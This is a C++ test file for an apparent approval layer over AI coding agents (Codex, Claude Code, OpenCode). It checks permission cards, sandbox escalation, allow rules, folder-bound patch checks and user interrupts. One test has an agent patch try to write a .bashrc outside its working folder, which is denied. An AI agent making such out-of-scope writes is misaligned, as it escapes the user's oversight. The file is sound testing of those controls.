// tool, under an id of that tool's), and the last word on it before it ends is that one.
TEST_F(ProgramAsks, CodexCommandLetOutOfItsSandboxStartsAsRunningWithTheUsersRights) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  api_.set_default_text("All done here");
  for (const bool code_mode : {false, true}) {
    SCOPED_TRACE(code_mode ? "code mode's exec" : "exec_command");
    auto connections = start_codex("", code_mode ? "gpt-6.1-sol" : "gpt-5.5");
    ASSERT_TRUE(connections);
    const fs::path ran = work_ / (code_mode ? "ran-from-exec" : "ran-from-exec-command");
    const json input{{"cmd", "touch " + ran.string()}, {"sandbox_permissions", "require_escalated"}, {"justification", "Make a file"}};
    if (code_mode) api_.push({.tool_input_json = input.dump(), .code_mode_tool = "exec_command"});
    else api_.push({.tool_name = "exec_command", .tool_input_json = input.dump(), .tool_ending = "exec_command"});
    auto o = run([](const json&) { return ApprovalDecision::AllowOnce; }, connections);
    std::string all;
    for (const auto& e : o.events) all += e.dump().substr(0, 300) + "\n";
    ASSERT_EQ(o.asked.size(), 1u) << all;
    const std::string call = o.asked[0].value("tool_call_id", "");
    ASSERT_FALSE(call.empty()) << o.asked[0].dump();
    EXPECT_EQ(call.starts_with("exec-"), code_mode) << call;
    const auto asked = std::ranges::find_if(o.events, [](const json& e) { return e.value("type", "") == "approval_requested"; });
    const auto done = std::ranges::find_if(o.events, [&](const json& e) { return e.value("type", "") == "tool_executed" && e.value("tool_call_id", "") == call; });
    ASSERT_NE(done, o.events.end()) << all;
    std::optional<json> last;
    for (auto it = o.events.begin(); it != done; ++it)
      if (it->value("type", "") == "tool_use_started" && it->value("tool_call_id", "") == call) last = *it;
    ASSERT_TRUE(last) << all;
    EXPECT_FALSE(last->value("sandboxed", false)) << all;
    EXPECT_EQ(last->value("target", ""), "touch " + ran.string());
    // Said after the request: the row that waited for the answer goes on to the command as it runs.
    EXPECT_TRUE(std::any_of(asked, done, [&](const json& e) { return e.value("type", "") == "tool_use_started" && e.value("tool_call_id", "") == call; }))
        << all;
    EXPECT_TRUE(fs::exists(ran));
    EXPECT_EQ(o.last_type(), "agent_done") << all;
    manager_->shutdown();
    manager_.reset();
    codex_.reset();
    sql("UPDATE agents SET harness_id = NULL WHERE id = 'a-ada'; DELETE FROM harness_transport_config WHERE id = 'codex';"
        "DELETE FROM harnesses WHERE id = 'codex';");
  }
}

// "Allow commands like this from now on" with the real Codex on a command line of two commands:
// Codex's rule is the first command's prefix, and the card says it leaves the second, which Codex
// then asks about again, offering that one's rule; with both rules the command line runs unasked.
TEST_F(ProgramAsks, CodexRuleCoversWhatItsCardSays) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  api_.set_default_text("All done here");
  const fs::path a = work_ / "a", b = work_ / "b";
  const std::string line = "touch " + a.string() + " && touch " + b.string();
  for (int i = 0; i < 3; ++i)
    api_.push({.tool_name = "exec_command",
               .tool_input_json = json{{"cmd", line}, {"sandbox_permissions", "require_escalated"}, {"justification", "Make files"}}.dump(),
               .tool_ending = "exec_command"});
  auto o = run([](const json&) { return ApprovalDecision::AllowRule; }, connections);
  std::string all;
  for (const auto& e : o.events) all += e.dump().substr(0, 600) + "\n";
  ASSERT_EQ(o.asked.size(), 2u) << all;
  EXPECT_EQ(o.asked[0].value("rule", ""), "touch " + a.string());
  EXPECT_EQ(o.asked[0].value("rule_covers", ""),
            "commands starting with touch " + a.string() + " \u2014 not touch " + b.string() + " of this command line, which Codex may ask about again");
  EXPECT_EQ(o.asked[1].value("rule", ""), "touch " + b.string());
  EXPECT_FALSE(o.asked[1].contains("rule_covers")) << o.asked[1].dump();
  EXPECT_TRUE(fs::exists(a) && fs::exists(b));
  EXPECT_EQ(o.last_type(), "agent_done") << all;
  manager_->shutdown();
}

// "Allow always" with the real Codex is Kivo's own grant: Codex is answered "accept" for the one
// request, so it asks again for the same command, and Kivo's grant answers; another command is
// asked. The card says what the grant covers: the command in its folder.
TEST_F(ProgramAsks, CodexAllowAlwaysIsKivosGrantForTheCommandInItsFolder) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  api_.set_default_text("All done here");
  const fs::path one = work_ / "one", two = work_ / "two";
  for (const fs::path& p : {one, two, one})
    api_.push({.tool_name = "exec_command",
               .tool_input_json = json{{"cmd", "touch " + p.string()}, {"sandbox_permissions", "require_escalated"}, {"justification", "Make a file"}}.dump(),
               .tool_ending = "exec_command"});
  auto o = run([](const json&) { return ApprovalDecision::AllowAlways; }, connections);
  std::vector<std::string> by;
  for (const auto& r : o.resolved) by.push_back(r.value("decided_by", "") + " " + r.value("decision", ""));
  EXPECT_EQ(by, (std::vector<std::string>{"user allow_always", "user allow_always", "grant allow_once"}));
  ASSERT_EQ(o.asked.size(), 3u);
  EXPECT_EQ(o.asked[2].value("command", ""), o.asked[0].value("command", ""));
  const std::string covers = o.asked[0].value("always_covers", "");
  EXPECT_NE(covers.find("touch " + one.string()), std::string::npos) << covers;
  EXPECT_NE(covers.find(" in " + fs::canonical(work_.path()).string()), std::string::npos) << covers;
  EXPECT_TRUE(fs::exists(one));
  EXPECT_TRUE(fs::exists(two));
  EXPECT_NE(o.reply.find("All done here"), std::string::npos) << o.reply;
  manager_->shutdown();
}

// "Allow within the working folder" with the real Codex: a patch of two files inside is allowed
// without asking; a patch whose second file is outside is asked, its card naming both files and
// showing the change, and refused, neither file is written.
TEST_F(ProgramAsks, CodexPatchIsJudgedByEveryFileItTouches) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  api_.set_default_text("All done here");
  ASSERT_TRUE(db::harness::set_approval_policy(db(), "codex", db::harness::ApprovalPolicy::AllowInFolder));
  const auto patch = [&](const fs::path& a, const fs::path& b) {
    api_.push({.tool_name = "apply_patch",
               .tool_input_json = "*** Begin Patch\n*** Add File: " + a.string() + "\n+one\n*** Add File: " + b.string() + "\n+two\n*** End Patch\n",
               .tool_ending = "apply_patch",
               .freeform = true});
  };
  const fs::path one = work_ / "one.txt", two = work_ / "two.txt", three = work_ / "three.txt", rc = outside_ / ".bashrc";
  patch(one, two);
  auto inside = run([](const json& c) -> std::optional<ApprovalDecision> {
    ADD_FAILURE() << "asked for a patch inside: " << c.dump();
    return ApprovalDecision::Deny;
  }, connections);
  for (const auto& r : inside.resolved) EXPECT_EQ(r.value("decided_by", ""), "policy") << r.dump();
  EXPECT_TRUE(fs::exists(one));
  EXPECT_TRUE(fs::exists(two));

  patch(three, rc);
  auto reaching = run([](const json&) { return ApprovalDecision::Deny; }, connections);
  ASSERT_EQ(reaching.asked.size(), 1u);
  const json& card = reaching.asked[0];
  // Codex lists a patch's files in an order of its own (by path): the card names both, in any order.
  std::set<std::string> named{card.value("path", "")};
  for (const auto& p : card["other_paths"]) named.insert(p.get<std::string>());
  EXPECT_EQ(named, (std::set<std::string>{three.string(), rc.string()})) << card.dump();
  ASSERT_TRUE(card["diff"].is_string()) << card.dump();
  EXPECT_NE(card["diff"].get<std::string>().find("+++ " + rc.string()), std::string::npos) << card.dump();
  EXPECT_NE(card["diff"].get<std::string>().find("+two"), std::string::npos) << card.dump();
  ASSERT_EQ(reaching.resolved.size(), 1u);
  EXPECT_EQ(reaching.resolved[0].value("decided_by", ""), "user");
  EXPECT_FALSE(fs::exists(three));
  EXPECT_FALSE(fs::exists(rc));
  manager_->shutdown();
}

// Failures in the program's words at once: a key the model API refuses, or a rate limit, ends
// Codex's turn with what Codex says within seconds, not by the turn's limit.
TEST_F(ProgramAsks, CodexRefusalsEndTheTurnInItsWords) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  for (const int status : {401, 429}) {
    for (int i = 0; i < 10; ++i) api_.push({.text = "refused here", .status = status});
    auto refused = run([](const json&) { return ApprovalDecision::Deny; }, connections);
    ASSERT_FALSE(refused.events.empty());
    EXPECT_EQ(refused.last_type(), "agent_error") << refused.events.back().dump();
    const std::string error = refused.events.back().value("error", "");
    EXPECT_TRUE(error.starts_with("codex: ")) << error;
    EXPECT_NE(error.find(std::to_string(status)), std::string::npos) << error;
    EXPECT_EQ(error.find("recoverable"), std::string::npos) << error;
    EXPECT_LT(refused.took, 60s) << status;
  }
  manager_->shutdown();
}

// A reply cut short: Codex says it reconnects, which shows at once as a failure it will retry (the
// live reply's "retrying…"), and the turn ends with the reply.
TEST_F(ProgramAsks, CodexRetryShowsAndTheTurnGoesOn) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  api_.set_default_text("All done here");
  api_.push({.text = "partial", .cut_short = true});
  auto retried = run([](const json&) { return ApprovalDecision::Deny; }, connections);
  ASSERT_FALSE(retried.events.empty());
  auto retry = std::ranges::find_if(retried.events, [](const json& e) { return e.value("type", "") == "agent_error"; });
  ASSERT_NE(retry, retried.events.end());
  EXPECT_TRUE(retry->value("will_retry", false)) << retry->dump();
  EXPECT_FALSE(retry->value("error", "").empty());
  EXPECT_EQ(retried.last_type(), "agent_done");
  EXPECT_NE(retried.reply.find("All done here"), std::string::npos);
  manager_->shutdown();
}

// A round left while Codex runs an allowed command stops the turn in the program: the command had
// begun (its first file is there) and its later effect never happens.
TEST_F(ProgramAsks, LeavingTheRoundInterruptsCodexMidCommand) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  const fs::path began = work_ / "began.txt", later = work_ / "later.txt";
  api_.set_default_text("All done here");
  codex_waits(began, later);
  auto stopped = run([](const json&) { return ApprovalDecision::AllowOnce; }, connections, 60s, [&](const json& e) {
    if (e.value("type", "") != "approval_resolved") return false;
    return testing_support::eventually([&] { return fs::exists(began); }, 60s);
  });
  ASSERT_FALSE(stopped.events.empty());
  EXPECT_EQ(stopped.last_type(), "approval_resolved");
  EXPECT_TRUE(fs::exists(began));
  EXPECT_TRUE(testing_support::eventually([&] { return !process_with(later.string()); }, 10s)) << processes_with(later.string());
  let_go();
  EXPECT_FALSE(fs::exists(later));
  manager_->shutdown();
}

// The user stops a round while Codex runs a command it was allowed (one that waits to be let go
// before its last file) and Claude Code is mid-answer: each program takes its interrupt (the stop's line names both,
// with no failure), the command is gone at once, and its later effect never happens.
TEST_F(ProgramAsks, StopInterruptsEveryProgramInTheRound) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  if (!fs::exists(npm_bin("claude"))) GTEST_SKIP() << "claude is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  testing_support::ScopedEnv env;
  claude_environment(env);
  sql("INSERT INTO harnesses (id, name, binary_name, transport, configured_binary_path) VALUES ('claude', 'claude', 'claude', 'process', '" +
      npm_bin("claude").string() + "'); UPDATE agents SET harness_id = 'claude' WHERE id = 'a-bob';");
  const fs::path began = work_ / "began.txt", later = work_ / "later.txt";
  api_.set_default_text("All done here");
  codex_waits(began, later);
  claude_answers_at_length();

  const auto notes = stop_when({"a-ada", "a-bob"}, [&] { return claude_answering() && fs::exists(began); }, later, connections);
  ASSERT_EQ(notes.size(), 1u);
  EXPECT_TRUE(notes[0] == "Stopped by you: Ada, Bob" || notes[0] == "Stopped by you: Bob, Ada") << notes[0];
  // The command went with the turn.
  EXPECT_TRUE(testing_support::eventually([&] { return !process_with(later.string()); }, 10s));
  log_since_stop("Codex's command gone");
  let_go();
  EXPECT_FALSE(fs::exists(later));
  EXPECT_EQ(desk_->waiting(), 0u);
  manager_->shutdown();
}

// The user stops a round of all three programs at work: Codex runs a command, OpenCode runs one,
// Claude Code is mid-answer. Each takes its stop (OpenCode its abort before its stream goes), the
// line names them, and both commands are gone, their later effects never made. How long each took
// after the stop is in the test's log.
TEST_F(ProgramAsks, StopReachesEveryProgramWithOpenCodeInTheRound) {
  for (const char* program : {"codex", "claude", "opencode"})
    if (!fs::exists(npm_bin(program))) GTEST_SKIP() << program << " is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  // The harness manager that reaches Codex gives OpenCode's transport the password Kivo was given:
  // the server is started with it.
  testing_support::ScopedEnv env;
  env.set("OPENCODE_SERVER_USERNAME", nullptr);
  env.set("OPENCODE_SERVER_PASSWORD", "a-password-for-the-test");
  auto connections = start_codex();
  ASSERT_TRUE(connections);
  claude_environment(env);
  const int port = start_opencode("", "a-password-for-the-test");
  ASSERT_GT(port, 0);
  // Codex is Ada's program, Claude Code Bob's, OpenCode the third seat's (on the fake's model).
  sql("UPDATE agents SET provider_id = 'openai', model_id = 'gpt-v1' WHERE id = 'a-ada';"
      "UPDATE agents SET provider_id = 'fake', model_id = 'fake-v1' WHERE id = 'a-bob2';"
      "INSERT INTO harnesses (id, name, binary_name, transport, configured_binary_path) VALUES ('claude', 'claude', 'claude', 'process', '" +
      npm_bin("claude").string() + "'); UPDATE agents SET harness_id = 'claude' WHERE id = 'a-bob';"
      "INSERT INTO harnesses (id, name, binary_name, transport) VALUES ('opencode', 'opencode', 'opencode', 'opencode');"
      "INSERT INTO harness_transport_config (id, host, port) VALUES ('opencode', '127.0.0.1', " + std::to_string(port) + ");"
      "UPDATE agents SET harness_id = 'opencode' WHERE id = 'a-bob2';");
  const fs::path began = work_ / "began.txt", later = work_ / "later.txt";
  const fs::path oc_began = work_ / "oc-began.txt", oc_later = work_ / "oc-later.txt";
  api_.set_default_text("All done here");
  codex_waits(began, later);
  api_.push({.tool_name = "bash",
             .tool_input_json = json{{"command", testing_support::command_until_let_go(oc_began, go_on(), oc_later)}, {"description", "Wait"}}.dump(),
             .only_when = R"("name":"bash")"});
  claude_answers_at_length();
  const auto notes =
      stop_when({"a-ada", "a-bob", "a-bob2"}, [&] { return claude_answering() && fs::exists(began) && fs::exists(oc_began); }, later, connections);
  ASSERT_EQ(notes.size(), 1u);
  for (const char* part : {"Stopped by you: ", "Ada", "Bob"}) EXPECT_NE(notes[0].find(part), std::string::npos) << notes[0];
  EXPECT_EQ(notes[0].find("may finish"), std::string::npos) << notes[0];
  EXPECT_TRUE(testing_support::eventually([&] { return !process_with(later.string()); }, 10s));
  log_since_stop("Codex's command gone");
  EXPECT_TRUE(testing_support::eventually([&] { return !process_with(oc_later.string()); }, 10s));
  log_since_stop("OpenCode's command gone");
  let_go();
  EXPECT_FALSE(fs::exists(later));
  EXPECT_FALSE(fs::exists(oc_later));
  manager_->shutdown();
}

// The user stops a round while OpenCode runs a command it started (a wait before its last file):
// OpenCode takes its abort, which ends the command too: it is gone, its later effect never happens,
// and the stop's line has nothing to add.
TEST_F(ProgramAsks, StopEndsTheCommandOpenCodeRuns) {
  if (!fs::exists(npm_bin("opencode"))) GTEST_SKIP() << "opencode is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  testing_support::ScopedEnv env;
  ASSERT_TRUE(seat_opencode(env));
  const fs::path began = work_ / "began.txt", later = work_ / "later.txt";
  api_.set_default_text("All done here");
  api_.push({.tool_name = "bash",
             .tool_input_json = json{{"command", testing_support::command_until_let_go(began, go_on(), later)}, {"description", "Wait, then make a file"}}.dump(),
             .only_when = R"("name":"bash")"});
  const auto notes = stop_when({"a-ada"}, [&] { return fs::exists(began); }, later);
  ASSERT_EQ(notes.size(), 1u);
  EXPECT_EQ(notes[0], "Stopped by you: Ada");
  const auto lines = session_lines_on_disk();
  EXPECT_EQ(std::ranges::count(lines, notes[0]), 1) << testing::PrintToString(lines);
  EXPECT_TRUE(testing_support::eventually([&] { return !process_with(later.string()); }, 10s)) << processes_with(later.string());
  log_since_stop("OpenCode's command gone");
  let_go();
  EXPECT_FALSE(fs::exists(later));
}

// Under Codex's full-access settings it never asks and runs without its sandbox: its change shows
// folded, answered by Codex itself.
TEST_F(ProgramAsks, CodexChangeItMadeWithoutAskingShowsFolded) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  expect_change_codex_allowed_itself("approval_policy = \"never\"\nsandbox_mode = \"danger-full-access\"\n", std::nullopt, work_ / "itself.txt");
}

// Under its workspace-write sandbox, its writable roots only its working folder (neither /tmp nor
// its TMPDIR): a change outside is asked and allowed by the user, one inside Codex allows itself.
TEST_F(ProgramAsks, CodexChangeInsideItsWritableFolderShowsFoldedBesideTheAskedOne) {
  if (!fs::exists(npm_bin("codex"))) GTEST_SKIP() << "codex is not installed in testing/npm/node_modules (run scripts/test-deps.sh)";
  expect_change_codex_allowed_itself("sandbox_mode = \"workspace-write\"\n[sandbox_workspace_write]\nexclude_slash_tmp = true\nexclude_tmpdir_env_var = true\n",
                                     outside_ / "asked.txt", work_ / "itself.txt");
}

}  // namespace

}  // namespace core_party_programs_approvals_test
